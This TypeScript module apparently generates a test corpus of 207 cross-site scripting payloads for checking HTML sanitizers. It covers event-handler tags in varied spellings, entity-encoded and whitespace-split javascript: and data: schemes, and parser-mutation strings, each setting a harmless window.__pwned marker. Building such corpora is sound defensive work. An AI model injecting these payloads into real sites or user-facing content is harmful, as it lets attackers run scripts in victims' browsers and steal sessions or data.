/**
 * Hostile markup, in the forms filter-evasion lists collect: event handlers on every element that fires
 * one, script-bearing schemes in every attribute that takes an address, encodings that hide them, and
 * parser mutations. Every payload that runs sets `window.__pwned`.
 */
const RUN = 'window.__pwned=1'

/**
 * The third member holds extra attributes that help the event occur, such as autofocus for input
 * or a source that does not load for img. It may be empty, which leaves only the separators in the
 * tag. An element with two handlers, such as body, takes two rows.
 */
const HANDLED_ELEMENTS: [tag: string, handler: string, extra: string][] = [
  ['img', 'onerror', 'src=x'],
  ['image', 'onerror', 'src=x'],
  ['svg', 'onload', ''],
  ['body', 'onload', ''],
  ['body', 'onpageshow', ''],
  ['iframe', 'onload', 'src=about:blank'],
  ['video', 'onerror', 'src=x'],
  ['audio', 'onerror', 'src=x'],
  ['source', 'onerror', 'src=x'],
  ['object', 'onerror', 'data=x'],
  ['input', 'onfocus', 'autofocus'],
  ['select', 'onfocus', 'autofocus'],
  ['textarea', 'onfocus', 'autofocus'],
  ['keygen', 'onfocus', 'autofocus'],
  ['button', 'onfocus', 'autofocus'],
  ['details', 'ontoggle', 'open'],
  ['marquee', 'onstart', ''],
  ['div', 'onmouseover', 'style="width:100%;height:100px"'],
  ['span', 'onanimationstart', 'style="animation:x"'],
  ['a', 'onfocus', 'href=# autofocus tabindex=1'],
  ['link', 'onload', 'rel=stylesheet href=x'],
  ['style', 'onload', ''],
  ['table', 'onpointerenter', ''],
  ['font', 'onmouseenter', ''],
  ['p', 'onclick', ''],
]

/**
 * Four ways to write one tag: plain, upper case with a quoted value, slashes in place of spaces,
 * and line breaks around the equals sign. HTML ignores ASCII case in tag and attribute names and
 * allows white space there, so a filter that matches lower-case source text would miss some of
 * them. The unquoted forms rely on RUN holding no white space and no closing angle bracket.
 */
const SPELLINGS = [
  (tag: string, handler: string, extra: string) => `<${tag} ${extra} ${handler}=${RUN}>`,
  (tag: string, handler: string, extra: string) =>
    `<${tag.toUpperCase()} ${extra} ${handler.toUpperCase()}="${RUN}">`,
  (tag: string, handler: string, extra: string) => `<${tag}/${extra}/${handler}=${RUN}>`,
  (tag: string, handler: string, extra: string) => `<${tag}\n${extra}\n${handler}\n=\n'${RUN}'>`,
]

/**
 * 25 rows in 4 spellings make 100 payloads. In the plain img one the handler is the whole
 * assignment window.__pwned=1, because an unquoted value runs on past a further equals sign.
 */
const HANDLER_PAYLOADS = HANDLED_ELEMENTS.flatMap(([tag, handler, extra]) =>
  SPELLINGS.map((spell) => spell(tag, handler, extra)),
)

/**
 * SCHEME_PAYLOADS puts these between double quotes, so an entry must not hold one. The HTML parser
 * resolves character references in attribute values, and URL parsing drops leading spaces as well
 * as tabs and line breaks, so the disguised forms still name a script scheme once parsed.
 */
const SCHEMES = [
  `javascript:${RUN}`,
  `JaVaScRiPt:${RUN}`,
  ` javascript:${RUN}`,
  `java\tscript:${RUN}`,
  `java&#x09;script:${RUN}`,
  `java&#x0A;script:${RUN}`,
  `&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${RUN}`,
  `&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;${RUN}`,
  `javascript&colon;${RUN}`,
  `vbscript:msgbox(1)`,
  `data:text/html;base64,PHNjcmlwdD53aW5kb3cuX19wd25lZD0xPC9zY3JpcHQ+`,
  `data:text/html,<script>${RUN}</script>`,
]

/**
 * The third member follows the opening tag: a closing tag, with something to click for a and form,
 * or nothing for the void elements embed and img.
 */
const ADDRESS_ATTRIBUTES: [tag: string, attribute: string, body: string][] = [
  ['a', 'href', 'x</a>'],
  ['iframe', 'src', '</iframe>'],
  ['embed', 'src', ''],
  ['object', 'data', '</object>'],
  ['form', 'action', '<button>go</button></form>'],
  ['img', 'src', ''],
]

const SCHEME_PAYLOADS = ADDRESS_ATTRIBUTES.flatMap(([tag, attribute, body]) =>
  SCHEMES.map((scheme) => `<${tag} ${attribute}="${scheme}">${body}`),
)

/**
 * The backtick is joined in from a quoted string because it would end the template literal.
 * JavaScript resolves the escapes of the last entry, so that string holds real angle brackets,
 * while the entry before it keeps its character references.
 */
const CRAFTED = [
  `<script>${RUN}</script>`,
  `<script src="data:text/javascript,${RUN}"></script>`,
  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
  `"><script>${RUN}</script>`,
  `'><img src=x onerror=${RUN}>`,
  `</title><img src=x onerror=${RUN}>`,
  `</textarea><img src=x onerror=${RUN}>`,
  `<svg><script>${RUN}</script></svg>`,
  `<svg><a><animate attributeName=href values=javascript:${RUN} /><text y=20>x</text></a></svg>`,
  `<svg><set attributeName=onload to=${RUN} />`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}></style></mglyph></table></mtext></math>`,
  `<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=${RUN} src>">`,
  `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
  `<!--><img src=x onerror=${RUN}>-->`,
  `<![CDATA[><img src=x onerror=${RUN}>]]>`,
  `<template><img src=x onerror=${RUN}></template>`,
  `<iframe srcdoc="<script>${RUN}</script>"></iframe>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
  `<base href="javascript:${RUN}//"><a href="/x">x</a>`,
  `<div style="background:url(javascript:${RUN})">x</div>`,
  `<div style="background-image:url(&quot;javascript:${RUN}&quot;)">x</div>`,
  `<div style="width:expression(${RUN})">x</div>`,
  `<div style="behavior:url(x.htc)">x</div>`,
  `<style>@import "javascript:${RUN}";</style>`,
  `<link rel=import href="data:text/html,<script>${RUN}</script>">`,
  `<isindex type=image src=1 onerror=${RUN}>`,
  `<img src="x` + '`' + `onerror=${RUN}>`,
  `<img """><script>${RUN}</script>">`,
  `<img src=x:x onerror=eval(atob('d2luZG93Ll9fcHduZWQ9MQ=='))>`,
  `<a href="#" onclick="${RUN}" style="display:block;position:fixed;inset:0">x</a>`,
  `<xss id=x tabindex=1 onfocus=${RUN}></xss>`,
  `<img src=x onerror&#x3D;${RUN}>`,
  `&lt;img src=x onerror=${RUN}&gt;`,
  `\u003cimg src=x onerror=${RUN}\u003e`,
]

/**
 * 35 crafted, 100 handler and 72 scheme payloads, 207 in all. A new element row adds four, a new
 * address row twelve and a new scheme six.
 */
export const XSS_PAYLOADS: readonly string[] = [...CRAFTED, ...HANDLER_PAYLOADS, ...SCHEME_PAYLOADS]
